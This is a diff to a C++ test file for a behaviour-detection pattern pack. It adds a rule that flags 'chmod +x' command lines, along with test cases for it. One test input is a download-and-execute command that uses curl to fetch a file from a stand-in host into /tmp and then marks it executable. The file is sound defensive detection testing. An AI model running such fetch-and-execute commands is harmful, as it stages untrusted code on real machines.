@@ -196,7 +196,7 @@ TEST_F(PackBehaviourPatternsTest, EveryPatternHasItsRecord)
     const std::vector<std::string> records = PackLines("behaviour-1702.txt", "record");
     ASSERT_FALSE(patterns.empty());
     // Bit k selects record k: a pattern without a record would flag nothing.
-    EXPECT_EQ(records, (std::vector<std::string>{"4101", "4102"}));
+    EXPECT_EQ(records, (std::vector<std::string>{"4101", "4102", "4103"}));
     EXPECT_EQ(records.size(), patterns.size());
     // Every pattern id has the tag that stands for it in channel 21.
     EXPECT_EQ(PackLines("dynamic-patterns-21.txt", "pattern"), records);
@@ -211,8 +211,9 @@ TEST_F(PackBehaviourPatternsTest, FlagsTheStartsItNames)
     std::string error;
     ASSERT_TRUE(qvsim::CompileRegexBlob(PackLines("behaviour-patterns.re", ""), options, &blob, &report, &error))
         << error;
-    constexpr uint64_t download = 1;  // 4101
-    constexpr uint64_t temporary = 2; // 4102: a hidden file in a temporary folder, or /dev/shm
+    constexpr uint64_t download = 1;   // 4101
+    constexpr uint64_t temporary = 2;  // 4102: a hidden file in a temporary folder, or /dev/shm
+    constexpr uint64_t executable = 4; // 4103: chmod +x
     struct Case {
         std::u16string Image;
         std::u16string CommandLine;
@@ -238,6 +239,12 @@ TEST_F(PackBehaviourPatternsTest, FlagsTheStartsItNames)
         // The inputs are one stream, joined by a unit 0: the image's name
         // ends at it, and the command line's paths are not the image's.
         {u"/tmp/a/tool", u"/tmp/a/tool /tmp/.x", 0},
+        {u"/usr/bin/chmod", u"chmod +x /tmp/sarnel-demo/behaviour/.tool-1", executable},
+        {u"/usr/bin/chmod", u"chmod -v +x f", executable},
+        {u"/usr/bin/chmod", u"chmod 755 f", 0},
+        // Only a command line that starts with chmod: the shell that runs it
+        // is not the chmod.
+        {u"/usr/bin/dash", u"sh -c curl -s -o /tmp/t http://h/t && chmod +x /tmp/t", download},
         {u"/tmp/tool", u".x", 0},
         {u"/tmp/sarnel-demo/allowed/tool", u"tool", 0}, // a visible name in a temporary folder
         {u"/var/tmp/sarnel-bounded/true", u"true 1", 0},
@@ -317,7 +324,7 @@ TEST(PackKindPatternsTest, OnePatternIdPerKindAndAMatcherOnEachChannel)
         channel >> id;
         matched.insert(id);
     }
-    std::set<std::string> ids = {"4101", "4102"};
+    std::set<std::string> ids = {"4101", "4102", "4103"};
     for (const auto &[channel, patterns] : kKindPatterns) {
         SCOPED_TRACE(channel);
         const std::vector<std::string> records = PackLines("behaviour-" + channel + ".txt", "record");
